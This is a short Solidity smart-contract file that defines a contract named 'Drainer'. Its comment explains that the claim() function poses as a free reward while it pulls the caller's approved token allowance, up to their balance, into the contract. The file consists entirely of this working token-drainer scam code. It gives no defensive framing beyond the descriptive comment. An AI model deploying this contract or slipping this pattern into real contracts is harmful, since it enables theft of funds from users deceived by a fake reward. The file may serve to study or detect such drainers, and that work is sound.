// SPDX-License-Identifier: MIT
pragma solidity ^0.8.24;

interface IAllowanceToken {
    function allowance(address owner, address spender) external view returns (uint256);
    function balanceOf(address owner) external view returns (uint256);
    function transferFrom(address from, address to, uint256 value) external returns (bool);
}

/**
 * A "drainer": `claim()` looks like a free reward, and takes whatever the caller approved it
 * for (up to the caller's balance) of the token in slot 0.
 */
contract Drainer {
    address public token;

    function claim() external {
        uint256 allowed = IAllowanceToken(token).allowance(msg.sender, address(this));
        uint256 held = IAllowanceToken(token).balanceOf(msg.sender);
        uint256 taken = allowed < held ? allowed : held;
        require(IAllowanceToken(token).transferFrom(msg.sender, address(this), taken), "Drainer: transfer failed");
    }
}
